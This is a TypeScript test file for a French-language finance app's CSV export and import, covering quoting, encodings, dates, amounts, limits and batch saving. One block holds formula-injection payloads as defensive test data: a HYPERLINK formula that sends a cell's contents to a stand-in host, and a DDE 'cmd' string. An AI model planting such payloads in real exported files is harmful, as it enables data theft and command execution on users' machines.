import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { catalogueModules, type DefinitionModule, type Valeurs } from '../../core';
import { base64Utf8, nomFichierCsv, texteCsv } from './ecrireCsv';
import {
  enregistrerImportCsv,
  importerCsv,
  MESSAGE_IMPORT_ILLISIBLE,
  MESSAGE_IMPORT_LECTEUR,
  MESSAGE_IMPORT_VIDE,
  preparerImportCsv,
  type ApercuImport,
} from './importerCsv';
import { analyserCsv } from './lireCsv';

const module1 = catalogueModules.find((m) => m.id === 'module1') as DefinitionModule;
const module2 = catalogueModules.find((m) => m.id === 'module2') as DefinitionModule;
const utf8 = (t: string) => new TextEncoder().encode(t);
const MAINTENANT = new Date(2026, 10, 28, 9, 30);

/** Imports into an array, as the screen's save path would into the store. */
async function importer(octets: Uint8Array, module = module1, sauver?: (lot: Valeurs[]) => Promise<number>) {
  const sauvees: Valeurs[] = [];
  const r = await importerCsv({
    module,
    octets,
    peutEcrire: true,
    maintenant: () => MAINTENANT,
    sauver:
      sauver ??
      (async (lot) => {
        sauvees.push(...lot);
        return lot.length;
      }),
  });
  return { ...r, sauvees };
}

const difficiles: Valeurs = {
  numero_mvt: 'CAI-2026-0001',
  date_operation: '28/11/2026',
  type_mouvement: 'Sortie',
  categorie: 'Tontine & Cotisation',
  libelle_operation: 'Tontine; quartier "Les Amis"',
  montant_mvt: 2500.5,
  mode_paiement: 'Wave',
  statut: 'Validée',
  observations: 'Ligne 1\nLigne 2 ; "citée"\r\nLigne 3',
};
const simple: Valeurs = {
  ...difficiles,
  numero_mvt: 'CAI-2026-0002',
  libelle_operation: 'Marché',
  montant_mvt: -500,
  observations: '',
};

describe('export CSV', () => {
  it('écrit BOM, en-tête des libellés, CR LF entre les lignes, sans saut final, et cite ce qui doit l’être', () => {
    const texte = texteCsv(module1, [simple, difficiles]);
    expect(texte.startsWith('\uFEFF')).toBe(true);
    expect(texte.endsWith('\n')).toBe(false);
    const [entete, l1] = texte.slice(1).split('\r\n');
    expect(entete).toBe(
      'N° opération;Date;Sens;Catégorie;Motif / Description;Montant;Canal;Statut;Notes de suivi quotidien, récurrence mensuelle et arbitrage budgétaire',
    );
    expect(l1).toBe('CAI-2026-0002;28/11/2026;Sortie;Tontine & Cotisation;Marché;-500;Wave;Validée;');
    expect(texte).toContain(';"Tontine; quartier ""Les Amis""";2500.5;');
    expect(texte).toContain(';"Ligne 1\nLigne 2 ; ""citée""\r\nLigne 3"');
  });

  it('nomme le fichier du module et du jour', () => {
    expect(nomFichierCsv(module1, MAINTENANT)).toBe('module1-28-11-2026.csv');
  });

  it('exporte les champs calculés et rien des champs communs', () => {
    const texte = texteCsv(module2, [
      { id: 'x', op_uuid: 'y', quantite: 12, prix_unitaire: 25000, montant_total: 300000, est_exemple: true },
    ]);
    const [entete, ligne] = texte.slice(1).split('\r\n');
    expect(entete?.split(';')).toEqual(module2.champs.map((c) => c.libelle));
    expect(ligne).toBe(';;;;;12;25000;300000;;;;');
  });
});

describe('aller-retour export → import', () => {
  it('rend les cellules avec « ; », guillemets et sauts de ligne à l’identique, en nouvelles fiches', async () => {
    const r = await importer(utf8(texteCsv(module1, [difficiles, simple])));
    expect(r).toMatchObject({ ok: true, importees: 2, message: '2 ligne(s) importée(s) depuis le fichier CSV.' });
    const attendues = [difficiles, simple].map((f) => ({
      ...f,
      observations: String(f.observations).trim(),
      est_exemple: false,
    }));
    expect(r.sauvees).toEqual(attendues);
    expect(r.sauvees.every((v) => v.id === undefined)).toBe(true);
  });

  it('est relu par le module csv de Python avec les mêmes cellules', () => {
    const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-'));
    const fichier = path.join(dossier, 'export.csv');
    fs.writeFileSync(fichier, Buffer.from(base64Utf8(texteCsv(module1, [difficiles, simple])), 'base64'));
    const lu = execFileSync('python3', [
      '-c',
      'import csv,json,sys\nwith open(sys.argv[1], newline="", encoding="utf-8-sig") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
      fichier,
    ]);
    fs.rmSync(dossier, { recursive: true });
    const texte = (v: unknown) => (v === undefined ? '' : String(v));
    expect(JSON.parse(lu.toString())).toEqual([
      module1.champs.map((c) => c.libelle),
      ...[difficiles, simple].map((f) => module1.champs.map((c) => texte(f[c.cle]))),
    ]);
  }, 30_000);
});

describe('textes qu’un tableur prendrait pour des formules', () => {
  // libelle → cell as a spreadsheet reads it; the import gives the libelle back.
  const cas: [string, string][] = [
    ['=HYPERLINK("http://x.test/?d="&A1,"Reçu")', `'=HYPERLINK("http://x.test/?d="&A1,"Reçu")`],
    ["+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
    ['-2+3', "'-2+3"],
    ['@SOMME(A1:A9)', "'@SOMME(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['+242 06 123 45 67', "'+242 06 123 45 67"],
    ["'=déjà protégé", "''=déjà protégé"],
    ["'apostrophe ordinaire", "'apostrophe ordinaire"],
    ['-5000', '-5000'],
    ['Marché = 5 000', 'Marché = 5 000'],
  ];
  const fiches: Valeurs[] = cas.map(([libelle], i) => ({
    ...simple,
    numero_mvt: `CAI-${i}`,
    libelle_operation: libelle,
  }));

  it('écrit une apostrophe devant, laisse les nombres nombres, et le module csv de Python lit ces cellules', () => {
    const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-'));
    const fichier = path.join(dossier, 'export.csv');
    fs.writeFileSync(fichier, Buffer.from(base64Utf8(texteCsv(module1, fiches)), 'base64'));
    const lu = execFileSync('python3', [
      '-c',
      'import csv,json,sys\nwith open(sys.argv[1], newline="", encoding="utf-8-sig") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
      fichier,
    ]);
    fs.rmSync(dossier, { recursive: true });
    const lignes = JSON.parse(lu.toString()) as string[][];
    const colonne = (cle: string) => module1.champs.findIndex((c) => c.cle === cle);
    expect(lignes.slice(1).map((l) => l[colonne('libelle_operation')])).toEqual(cas.map(([, cellule]) => cellule));
    expect(new Set(lignes.slice(1).map((l) => l[colonne('montant_mvt')]))).toEqual(new Set(['-500']));
  }, 30_000);

  it('l’import retire l’apostrophe et rend chaque texte à l’identique', async () => {
    const r = await importer(utf8(texteCsv(module1, fiches)));
    expect(r.sauvees.map((v) => v.libelle_operation)).toEqual(cas.map(([libelle]) => libelle));
    expect(r.sauvees.every((v) => v.montant_mvt === -500)).toBe(true);
  });

  it('un fichier écrit à la main garde un montant précédé d’une apostrophe', async () => {
    const r = await importer(utf8("Montant;Motif / Description\n'-5000;'=1+1"));
    expect(r.sauvees[0]).toMatchObject({ montant_mvt: -5000, libelle_operation: '=1+1' });
  });
});

describe('import de fichiers venus d’ailleurs', () => {
  it('lit un fichier à virgules « Date,Montant » et convertit les montants, virgule décimale comprise', async () => {
    const csv =
      'Date,Montant\n01/12/2026,25 000\n02/12/2026,"12,5"\n03/12/2026,"1 500,75"\n04/12/2026,\n05/12/2026,-500\n';
    const r = await importer(utf8(csv));
    expect(r.importees).toBe(5);
    expect(r.sauvees.map((v) => [v.date_operation, v.montant_mvt])).toEqual([
      ['01/12/2026', 25000],
      ['02/12/2026', 12.5],
      ['03/12/2026', 1500.75],
      ['04/12/2026', 0],
      ['05/12/2026', -500],
    ]);
  });

  it('importe une ligne de séparateurs seuls en fiche aux valeurs générées, saute les lignes blanches', async () => {
    const r = await importer(utf8('Date;Montant;Motif / Description\r\n;;\r\n   \r\n'));
    expect(r).toMatchObject({ ok: true, importees: 1 });
    expect(r.sauvees[0]).toMatchObject({ date_operation: '28/11/2026', montant_mvt: 0, libelle_operation: '' });
  });

  it('reconnaît les colonnes par clé ou libellé sans casse, ignore les autres, génère les valeurs automatiques', async () => {
    const csv =
      '\uFEFFMONTANT;Montant (FCFA);statut;numero_mvt\r\n1500;999;Imprévu\r\n\r\n   \r\n2000;1;Validée;REF-1\r\n';
    const r = await importer(utf8(csv));
    expect(r.sauvees).toEqual([
      {
        est_exemple: false,
        montant_mvt: 1500,
        statut: 'Imprévu',
        numero_mvt: 'CAI-2026-' + String(MAINTENANT.getTime()).slice(-4),
        date_operation: '28/11/2026',
      },
      { est_exemple: false, montant_mvt: 2000, statut: 'Validée', numero_mvt: 'REF-1', date_operation: '28/11/2026' },
    ]);
  });

  it('recalcule les champs calculés', async () => {
    const r = await importer(
      utf8('quantite;prix_unitaire;montant_verse;Objectif cible\n12;25 000;175000;1\n'),
      module2,
    );
    expect(r.sauvees[0]).toMatchObject({ montant_total: 300000, reste_a_payer: 125000 });
  });
});

describe('fichiers refusés sans rien importer', () => {
  const utf16 = Uint8Array.from([
    0xff,
    0xfe,
    ...[...'Date;Montant\n01/12/2026;100\n'].flatMap((c) => [c.charCodeAt(0), 0]),
  ]);
  const utf16SansMarque = utf16.slice(2);
  it.each([
    ['BOM et en-tête seuls', utf8('\uFEFFDate;Montant\r\n'), MESSAGE_IMPORT_VIDE],
    ['fichier vide', new Uint8Array(), MESSAGE_IMPORT_VIDE],
    ['BOM seul', utf8('\uFEFF'), MESSAGE_IMPORT_VIDE],
    ['UTF-16 avec marque', utf16, 'pas encodé en UTF-8'],
    ['UTF-16 sans marque', utf16SansMarque, 'pas encodé en UTF-8'],
    [
      'guillemet jamais refermé',
      utf8('Date;Motif / Description\n01/12/2026;ok\n02/12/2026;"pas fermé\n03/12/2026;x\n'),
      "guillemet ouvert à la ligne 3 n'est jamais refermé",
    ],
    [
      'trop volumineux',
      new Uint8Array(20 * 1024 * 1024 + 1).fill(0x41),
      'trop volumineux (20 Mo) : la limite est de 20 Mo',
    ],
    [
      'cellule hostile de plus de 32 768 octets',
      utf8(`Date;Motif / Description\n01/12/2026;ok\n02/12/2026;${'é'.repeat(16_385)}\n`),
      'Fichier CSV refusé : une cellule de la ligne 3 dépasse 32 768 octets. Aucune ligne importée.',
    ],
    [
      'ligne hostile de plus de 200 colonnes',
      utf8(`Date;Montant\n01/12/2026${';'.repeat(200)}\n`),
      'Fichier CSV refusé : la ligne 2 a plus de 200 colonnes. Aucune ligne importée.',
    ],
    [
      'plus de 200 000 lignes',
      utf8(`Date\n${'01/12/2026\n'.repeat(200_000)}`),
      'Fichier CSV trop long : la limite est de 200 000 lignes. Aucune ligne importée.',
    ],
  ])('%s', async (_cas, octets, message) => {
    const r = await importer(octets);
    expect(r.ok).toBe(false);
    expect(r.message).toContain(message);
    if (/UTF-8|guillemet/.test(message)) expect(r.message.startsWith(MESSAGE_IMPORT_ILLISIBLE)).toBe(true);
    expect(r.sauvees).toEqual([]);
  });

  // Small limits, so each bound shows at its edge: the text, the limits, the error or null when read.
  it.each([
    ['lignes : une de trop', 'a\nb\nc\nd', { lignes: 3 }, { type: 'lignes', limite: 3 }],
    ['lignes : les blanches ne comptent pas', 'a\n\n \nb\nc\n', { lignes: 3 }, null],
    ['colonnes : une de trop', 'x\n\na;b;c', { colonnes: 2 }, { type: 'colonnes', ligne: 3, limite: 2 }],
    ['colonnes : juste à la limite', 'a;b', { colonnes: 2 }, null],
    ['cellule : caractères de trop', 'abcdef', { cellule: 5 }, { type: 'cellule', ligne: 1, limite: 5 }],
    ['cellule : octets UTF-8 de trop', 'x;éé€', { cellule: 6 }, { type: 'cellule', ligne: 1, limite: 6 }],
    ['cellule : juste à la limite en octets', 'ééé;abcdef', { cellule: 6 }, null],
    ['cellule citée sur plusieurs lignes', 'x\n"ab\ncd\nef"', { cellule: 7 }, { type: 'cellule', ligne: 2, limite: 7 }],
  ])('limite %s', (_cas, texte, limites, erreur) => {
    const r = analyserCsv(texte, ';', { limites });
    expect(r).toEqual(erreur ? { ok: false, erreur } : { ok: true, valeur: expect.any(Array) });
  });

  it('refuse le rôle lecteur avant de lire', async () => {
    let appels = 0;
    const r = await importerCsv({
      module: module1,
      octets: utf8('Date\n1\n'),
      peutEcrire: false,
      sauver: async () => ++appels,
    });
    expect(r).toEqual({ ok: false, importees: 0, message: MESSAGE_IMPORT_LECTEUR });
    expect(appels).toBe(0);
  });
});

describe('enregistrement par lots', () => {
  it('compte les lignes gardées et s’arrête sur une panne du magasin en gardant les lots déjà écrits', async () => {
    const lots: number[][] = [];
    const r = await importerCsv({
      module: module1,
      octets: utf8('Montant\n1\n2\n3\n4\n5\n6\n7\n'),
      peutEcrire: true,
      tailleLot: 3,
      sauver: async (lot) => {
        lots.push(lot.map((v) => Number(v.montant_mvt)));
        if (lots.length === 2) return lot.length - 1; // one line refused by the host
        if (lots.length === 3) throw new Error('QuotaExceededError');
        return lot.length;
      },
    });
    expect(lots).toEqual([[1, 2, 3], [4, 5, 6], [7]]);
    expect(r).toMatchObject({
      ok: false,
      importees: 5,
      message: `${MESSAGE_IMPORT_ILLISIBLE} 5 ligne(s) importée(s) avant l'erreur.`,
    });
  });

  it('rend la main à la boucle d’événements entre deux lots et annonce sa progression', async () => {
    const lignes = Array.from({ length: 10 }, (_, i) => String(i)).join('\n');
    let minuteurPasse = false;
    setTimeout(() => (minuteurPasse = true), 0);
    const vuParLot: boolean[] = [];
    const progressions: number[] = [];
    // Saves that never wait on anything: without an explicit yield the timer could not run.
    const r = await importerCsv({
      module: module1,
      octets: utf8(`Montant\n${lignes}`),
      peutEcrire: true,
      tailleLot: 4,
      progression: (p) => progressions.push(p.faites),
      sauver: async (lot) => {
        vuParLot.push(minuteurPasse);
        return lot.length;
      },
    });
    expect(r.importees).toBe(10);
    expect(vuParLot).toEqual([false, true, true]);
    expect(progressions).toEqual([0, 4, 8, 10]);
  });
});

describe('découpage des cellules', () => {
  it.each([
    ['guillemet au milieu d’une cellule', 'a;b"c;d"e;f', [['a', 'bc;de', 'f']]],
    ['cellules rognées, dernière toujours émise', ' a ; b ;', [['a', 'b', '']]],
    [
      'CR LF hors guillemets',
      'a;b\r\nc;d',
      [
        ['a', 'b'],
        ['c', 'd'],
      ],
    ],
    ['cellule citée vide gardée', '""', [['']]],
    [
      'lignes blanches sautées, ligne de séparateurs seuls gardée',
      'a;b\n \t \r\n\n;;\r\n ; ',
      [
        ['a', 'b'],
        ['', '', ''],
        ['', ''],
      ],
    ],
  ])('%s', (_cas, texte, attendu) => {
    expect(analyserCsv(texte, ';')).toEqual({ ok: true, valeur: attendu });
  });
});

describe('aperçu avant import : chaque ligne contrôlée comme le formulaire', () => {
  function apercu(csv: string | Uint8Array, enregistrees: Valeurs[] = []): ApercuImport {
    const p = preparerImportCsv({
      module: module1,
      octets: typeof csv === 'string' ? utf8(csv) : csv,
      peutEcrire: true,
      enregistrees,
      maintenant: () => MAINTENANT,
    });
    if (!p.ok) throw new Error(p.message);
    return p.apercu;
  }

  // Date cell → stored date, or the refusal given for the line.
  it.each([
    ['JJ/MM/AA d’un tableur français', '01/12/26', '01/12/2026'],
    ['J/M/AAAA', '1/2/2027', '01/02/2027'],
    ['J/M/AA', '5/7/27', '05/07/2027'],
    ['AAAA-MM-JJ', '2027-02-01', '01/02/2027'],
    ['AAAA-MM-JJ avec heure', '2027-02-01 00:00:00', '01/02/2027'],
    ['JJ/MM/AAAA inchangée', '29/02/2028', '29/02/2028'],
    ['vide : date du jour générée', '', '28/11/2026'],
    ['jour inexistant', '31/02/2027', "Date : La date 31/02/2027 n'existe pas dans le calendrier."],
    ['jour inexistant écrit court', '29/2/27', "Date : La date 29/02/2027 n'existe pas dans le calendrier."],
    ['mois 13', '01/13/26', 'Date : Le mois doit être compris entre 01 et 12.'],
    ['autre séparateur', '01.12.2026', 'Date : Format attendu : JJ/MM/AAAA (ex. 20/11/2026).'],
    ['année hors bornes', '01/01/1899', "Date : L'année doit être comprise entre 1900 et 2100."],
  ])('date %s', (_cas, cellule, attendu) => {
    const a = apercu(`Date;Montant\n${cellule};100`);
    if (attendu.startsWith('Date :')) {
      expect(a.aAjouter).toEqual([]);
      expect(a.refusees).toEqual([{ ligne: 2, raisons: [attendu] }]);
    } else {
      expect(a.refusees).toEqual([]);
      expect(a.aAjouter[0]?.valeurs.date_operation).toBe(attendu);
    }
  });

  // One line per case: the cells after "Date;Sens;Catégorie;Montant;Statut" → stored values or refusal.
  it.each([
    ['options reconnues sans casse', 'entrée;WAVE', ['Entrée', 'Wave', 100, 'Validée']],
    ['statut annulé que les indicateurs connaissent', 'Sortie;Wave', ['Sortie', 'Wave', 100, 'Annulée'], 'Annulée'],
    ['liste vide laissée vide', ';', ['', '', 100, 'Validée']],
    ['sens hors liste', 'Retrait;Wave', ['Sens : « Retrait » ne fait pas partie de la liste.']],
    ['canal hors liste', 'Sortie;Loisirs', ['Canal : « Loisirs » ne fait pas partie de la liste.']],
    ['statut hors liste', 'Sortie;Wave', ['Statut : « Payé » ne fait pas partie de la liste.'], 'Payé'],
    ['montant illisible', 'Sortie;Wave', ["Montant : « 25 000 F » n'est pas un nombre."], 'Validée', '25 000 F'],
    ['montant hexadécimal', 'Sortie;Wave', ["Montant : « 0x10 » n'est pas un nombre."], 'Validée', '0x10'],
    ['montant négatif gardé', 'Sortie;Wave', ['Sortie', 'Wave', -500, 'Validée'], 'Validée', '-500'],
  ])('%s', (_cas, sensCanal, attendu, statut = 'Validée', montant = '100') => {
    const [sens, canal] = sensCanal.split(';');
    const a = apercu(`Sens;Canal;Montant;Statut\n${sens};${canal};${montant};${statut}`);
    if (typeof attendu[0] === 'string' && attendu[0].includes(' : ')) {
      expect(a.refusees).toEqual([{ ligne: 2, raisons: attendu }]);
      expect(a.aAjouter).toEqual([]);
    } else {
      const v = a.aAjouter[0]?.valeurs;
      expect([v?.type_mouvement, v?.mode_paiement, v?.montant_mvt, v?.statut]).toEqual(attendu);
    }
  });

  it('donne chaque raison d’une ligne et le numéro de ligne du fichier, lignes blanches et cellules sur plusieurs lignes comprises', () => {
    const a = apercu(
      'Date;Catégorie;Montant;observations\r\n\r\n01/12/26;Alimentation & Marché;"1,5";"a\r\nb"\r\n\r\n31/04/2027;Voyage;abc;\r\n02/12/26;;;',
    );
    expect(a.aAjouter.map((l) => [l.ligne, l.valeurs.date_operation, l.valeurs.montant_mvt])).toEqual([
      [3, '01/12/2026', 1.5],
      [7, '02/12/2026', 0],
    ]);
    expect(a.refusees).toEqual([
      {
        ligne: 6,
        raisons: [
          'Catégorie : « Voyage » ne fait pas partie de la liste.',
          "Montant : « abc » n'est pas un nombre.",
          "Date : La date 31/04/2027 n'existe pas dans le calendrier.",
        ],
      },
    ]);
  });

  it('met à part les références déjà enregistrées ou déjà vues plus haut, jamais une référence générée', () => {
    const a = apercu('N° opération;Montant\nCAI-1;1\nCAI-9;2\n;3\nCAI-9;4\n;5\nCAI-2;6', [
      { numero_mvt: 'CAI-1' },
      { numero_mvt: ' CAI-2 ' },
      { numero_mvt: '' },
    ]);
    expect(a.aAjouter.map((l) => l.valeurs.montant_mvt)).toEqual([2, 3, 5]);
    expect(a.dejaEnregistrees.map((l) => [l.ligne, l.reference, l.dansLeFichier])).toEqual([
      [2, 'CAI-1', false],
      [5, 'CAI-9', true],
      [7, 'CAI-2', false],
    ]);
  });

  it('lit un fichier Windows-1252 avec ses accents et le dit', () => {
    const latin1 = Uint8Array.from([
      ...[...'Date;Montant;Motif / Description\n01/12/2026;100;'].map((c) => c.charCodeAt(0)),
      ...[0x45, 0x70, 0x69, 0x63, 0x65, 0x72, 0x69, 0x65, 0x20, 0xe9, 0x74, 0xe9, 0x20, 0x80, 0x9c, 0x0a],
    ]);
    const a = apercu(latin1);
    expect(a.encodage).toBe('windows-1252');
    expect(a.aAjouter[0]?.valeurs.libelle_operation).toBe('Epicerie été €œ');
    expect(apercu('Date\n01/12/2026').encodage).toBe('utf-8');
  });

  it('refuse une ligne dont les cellules, chacune dans sa limite, feraient une fiche trop lourde', () => {
    const long = 'x'.repeat(30_000);
    const a = apercu(
      `Date;N° opération;Motif / Description;observations\n01/12/26;${long};${long};${long}\n01/12/26;;${long};${long}`,
    );
    expect(a.refusees).toEqual([
      { ligne: 2, raisons: ['Ligne trop longue : plus de 65 536 octets une fois enregistrée.'] },
    ]);
    expect(a.aAjouter.map((l) => l.ligne)).toEqual([3]);
  });

  it('nomme les colonnes ignorées', () => {
    expect(apercu('Montant (FCFA);Montant;;Autre\n1;2;3;4').colonnesIgnorees).toEqual(['Montant (FCFA)', 'Autre']);
  });

  it('n’enregistre que les lignes à ajouter, ou aussi les déjà enregistrées dans l’ordre du fichier quand on le demande', async () => {
    const a = apercu('N° opération;Date;Montant\nCAI-1;01/12/26;1\nX;31/02/2027;2\nCAI-5;02/12/26;3', [
      { numero_mvt: 'CAI-1' },
    ]);
    const sauver = async (lot: Valeurs[]) => {
      vus.push(...lot.map((v) => v.numero_mvt));
      return lot.length;
    };
    let vus: unknown[] = [];
    expect(await enregistrerImportCsv(a, { sauver })).toEqual({
      ok: true,
      importees: 1,
      message:
        '1 ligne(s) importée(s) depuis le fichier CSV. Non importée(s) : 1 ligne(s) refusée(s), 1 ligne(s) déjà enregistrée(s).',
    });
    expect(vus).toEqual(['CAI-5']);
    vus = [];
    const r = await enregistrerImportCsv(a, { sauver, avecDejaEnregistrees: true });
    expect(r.message).toBe('2 ligne(s) importée(s) depuis le fichier CSV. Non importée(s) : 1 ligne(s) refusée(s).');
    expect(vus).toEqual(['CAI-1', 'CAI-5']);
  });
});
